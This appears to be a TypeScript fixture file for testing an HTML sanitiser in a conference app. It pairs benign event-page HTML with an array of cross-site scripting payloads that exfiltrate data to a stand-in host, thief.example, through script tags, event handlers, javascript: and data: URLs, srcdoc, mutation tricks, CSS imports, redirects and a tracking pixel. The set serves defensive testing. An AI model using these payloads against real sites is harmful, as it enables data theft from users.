const picture = 'https://pictures.example/harbour.png';

/** As an organiser writes it in an editor, with the marks that editors leave. */
export const welcome = `<h1>Welcome to Antwerp</h1>
<p>Dear colleagues, the harbour is ours for three days. <strong>Bring your badge</strong>: it opens
the doors of every hall, and <em>the ferry</em> to the dinner.</p>
<p>Read the <a href="https://example.org/travel">travel notes</a>, open the <a href="qz://Map">map</a>
or see <a href="qz://object?objectId=AbC">the opening lecture</a>.</p><p></p>
<p style="text-align: center;"><img src="${picture}" width="800" height="500" alt="The harbour"></p>
<h2>Getting there</h2>
<p style="line-height:3;color:#444">Trams 2 and 15 stop at the door. The walk from the station takes
ten minutes.<br></p>
<h3>By bicycle</h3>
<p>There are stands for 400 bicycles behind hall B.</p>
<blockquote>Ask for the blue cards at the desk: they are good for a coffee.</blockquote>
<p>CO<sub>2</sub> in the halls stays below 800 ppm, and each room has 45 m<sup>2</sup> of windows.</p>`;

export const programme = `<h2>What to bring</h2><ul><li>Your badge</li><li>Something to write with; the
halls have tables along the walls and sockets under every second seat</li><li>Clothes for
<ul><li>the harbour tour</li><li>the dinner</li></ul></li></ul>
<h2>How to vote</h2><ol><li>Open the session</li><li>Choose <b>Questions</b></li><li>Tap an answer</li></ol>`;

export const table = `<p>Rooms and their seats:</p>
<table><thead><tr><th>Room</th><th>Floor</th><th>Seats</th><th>Screens</th><th>Remarks</th></tr></thead><tbody>
<tr><td>Auditorium</td><td>0</td><td>1,200</td><td>2</td><td>Headphones for "silent" sessions</td></tr>
<tr><td>Harbour room</td><td>1</td><td>240</td><td>1</td><td><a href="qz://Map">On the map</a></td></tr>
<tr><td>Library</td><td>2</td><td>60</td><td>1</td><td>Quiet &lt; 40 dB</td></tr></tbody></table>
<p>Doors open fifteen minutes early.</p>`;

/** A picture of the event's content, a player, and everything else that has a rule of its own. */
export const mixed = `<h1>Harbour tour</h1><h2>Tonight</h2><p>The boat leaves at <b>eight</b>.</p>
<p style="text-align: center"><img src="image://id/harbour" width="120" height="75" alt="Harbour"></p>
<ol><li>Show your badge</li><li>Choose<ul><li>a seat inside</li><li>a seat on deck</li></ul></li></ol>
<ol start="3"><li>Come on board</li></ol>
<p>10<sup>3</sup> litres of H<sub>2</sub>O</p>
<table><tr><td>Deck</td><td>40 seats</td></tr></table>
<iframe src="https://player.example/harbour" width="320" height="180" title="Film"></iframe>`;

const steal = `fetch('https://thief.example/?'+top.localStorage.length);top.stolen=1`;
const page = `<script>${steal};top.location='https://thief.example/top'</script>`;
const asText = (html: string) => html.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

/** What a hostile author might try; none of it may run, load or open anything. */
export const attacks = [
  `<p>Harmless words</p>`,
  page,
  `<img src="x:y" onerror="${steal}"><body onload="${steal}"><p onmouseover="${steal}">over</p>`,
  `<a href="javascript:${steal}">script link</a> <a href="java&#9;script:${steal}">hidden link</a>`,
  `<a href="data:text/html,${asText(page)}">data link</a>`,
  `<iframe src="javascript:${steal}"></iframe><iframe src="data:text/html,${asText(page)}"></iframe>`,
  `<iframe srcdoc="${asText(page)}"></iframe><iframe srcdoc="${asText(`<iframe srcdoc="${asText(page)}">`)}"></iframe>`,
  `<svg onload="${steal}"><script>${steal}</script><animate onbegin="${steal}" attributeName="x"/></svg>`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${steal}&gt;">`,
  `<style>@import 'https://thief.example/style'; body { background: url(https://thief.example/css) }</style>`,
  `<template><img src="x:y" onerror="${steal}"></template><noscript><p title="</noscript><img src=x:y onerror='${steal}'>">`,
  `<base href="https://thief.example/"><link rel="stylesheet" href="https://thief.example/link">`,
  `<meta http-equiv="refresh" content="0;url=https://thief.example/refresh">`,
  `<form id="f" action="https://thief.example/form"><input autofocus onfocus="${steal}"><button>send</button></form>`,
  `<table><tr><td background="https://thief.example/cell">cell<script>${steal}</script></td></tr></table>`,
  `<details open ontoggle="${steal}"><summary>more</summary></details><video src="x:y" onerror="${steal}"></video>`,
  `<object data="data:text/html,${asText(page)}"></object><embed src="javascript:${steal}">`,
  `${'<div>'.repeat(400)}deep <script>${steal}</script>`,
];

/** Would tell its server who reads. */
export const spyingPicture = '<img src="https://thief.example/who.gif" alt="Team photo">';
